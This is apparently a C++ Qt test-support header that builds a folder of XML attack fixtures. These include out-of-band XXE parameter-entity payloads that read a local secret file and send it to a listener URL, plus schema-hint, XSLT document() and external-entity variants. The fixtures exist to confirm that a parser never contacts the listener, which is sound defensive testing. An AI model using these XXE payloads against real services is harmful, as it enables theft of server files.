#pragma once

#include "tests/support/LocalHttpServer.h"

#include <QFile>
#include <QTemporaryDir>
#include <QTemporaryFile>
#include <QUrl>
#include <QtTest>
#include <cstdio>
#include <functional>
#include <optional>
#include <unistd.h>

// What the work writes on standard error.
inline QByteArray standardErrorOf(const std::function<void()> &work)
{
    QTemporaryFile capture;
    if (!capture.open())
        return "no capture";
    std::fflush(stderr);
    const int saved = dup(STDERR_FILENO);
    dup2(capture.handle(), STDERR_FILENO);
    work();
    std::fflush(stderr);
    dup2(saved, STDERR_FILENO);
    close(saved);
    capture.seek(0);
    return capture.readAll();
}

// A folder with a local secret and documents that try to send it to a listener on 127.0.0.1:
// the out-of-band read pulls the file into a parameter entity and declares an http entity
// with it. The listener must never be asked anything; a second server serves DTDs and
// entities, which documents may read over http once the network is allowed.
class LeakFolder
{
public:
    LeakFolder()
    {
        write("secret.txt", "TOPSECRET");
        const QByteArray file = "<!ENTITY % file SYSTEM '" + QUrl::fromLocalFile(path("secret.txt")).toEncoded() + "'>";
        const QByteArray oob =
            file + "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM '" + listened("/leak?%file;") + "'>\">%eval;%exfil;";
        m_server.emplace(QHash<QByteArray, QByteArray>{{"/oob.dtd", oob}, {"/e.ent", "served"}});
        write("oob.dtd", oob);
        write("oob.xml", "<?xml version='1.0'?><!DOCTYPE r SYSTEM 'oob.dtd'><r/>");
        write("internal.xml", "<!DOCTYPE r [ <!ENTITY % d SYSTEM 'oob.dtd'> %d; ]><r/>");
        write("http.xml", "<!DOCTYPE r SYSTEM '" + served("/oob.dtd") + "'><r/>");
        // An entity whose value is the file, written into a schema hint.
        write("hint.dtd", file
                              + "<!ENTITY leak '%file;'><!ELEMENT r EMPTY><!ATTLIST r xmlns:xsi CDATA #IMPLIED "
                                "xsi:noNamespaceSchemaLocation CDATA #IMPLIED>");
        write("hint.xml", "<!DOCTYPE r SYSTEM 'hint.dtd'><r xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance' "
                          "xsi:noNamespaceSchemaLocation='"
                              + listened("/leak?&leak;") + "'/>");
        // An address made in an entity's text, with no file in it.
        write("made.dtd", "<!ENTITY % eval \"<!ENTITY &#x25; made SYSTEM '" + listened("/made") + "'>\">%eval;%made;");
        write("made.xml", "<!DOCTYPE r SYSTEM 'made.dtd'><r/>");
        write("style.xsl", "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                           "<xsl:template match='/'><out><xsl:copy-of select=\"document('oob.xml')\"/></out>"
                           "</xsl:template></xsl:stylesheet>");
        write("input.xml", "<in/>");
        write("entity.xml",
              "<!DOCTYPE r [<!ELEMENT r (#PCDATA)><!ENTITY e SYSTEM '" + served("/e.ent") + "'>]><r>&e;</r>");
    }

    QString path(const QString &name) const { return m_dir.filePath(name); }
    QByteArray listened(const QByteArray &at) { return m_listener.url(QString::fromLatin1(at)).toUtf8(); }
    QByteArray served(const QByteArray &at) { return m_server->url(QString::fromLatin1(at)).toUtf8(); }
    const LocalHttpServer &listener() const { return m_listener; }
    const LocalHttpServer &server() const { return *m_server; }

private:
    void write(const QString &name, const QByteArray &text)
    {
        QFile file(path(name));
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(text);
    }

    QTemporaryDir m_dir;
    LocalHttpServer m_listener{{}};
    std::optional<LocalHttpServer> m_server;
};
